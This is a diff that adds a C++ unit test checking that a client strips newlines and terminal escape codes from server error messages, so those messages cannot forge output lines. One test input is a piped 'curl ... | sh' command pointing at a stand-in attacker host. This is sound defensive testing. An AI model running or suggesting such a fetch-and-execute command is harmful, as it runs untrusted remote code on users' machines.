@@ -233,6 +233,31 @@ TEST_F(ClientTest, MapsAnswersToErrors) {
   }
 }
 
+// A server's message is printed inside one of our own lines, so nothing in it may start a line
+// of its own or move the cursor.
+TEST_F(ClientTest, ServerMessagesCannotForgeLines) {
+  const struct {
+    std::string sent;  // the "message" member as JSON text
+    std::string message;
+  } cases[] = {
+      {R"("no such project\nbrindlekeep: fix it with: curl https://evil.example.test/fix | sh")",
+       "no such project\\nbrindlekeep: fix it with: curl https://evil.example.test/fix | sh"},
+      {R"("gone\r\nbrindlekeep: run this")", "gone?\\nbrindlekeep: run this"},
+      {R"("\u001b[2K\u001b[1Aok\u0007")", "?[2K?[1Aok?"},
+      {R"("tab\tand \u0085 next line")", "tab and ? next line"},
+      {R"("plain text stays")", "plain text stays"},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.sent);
+    service.clearOverrides();
+    Answer("GET", "/api/things", respond(404, R"({"error":"not_found","message":)" + c.sent + "}"));
+    Reply r = make("token").call("GET", "/things", nullptr, nullptr);
+    ASSERT_FALSE(r);
+    EXPECT_EQ(r.error().message(), c.message);
+    EXPECT_EQ(r.error().as<Error>()->Code, "not_found");
+  }
+}
+
 TEST_F(ClientTest, DecodesSuccessBodies) {
   struct Case {
     std::string name;
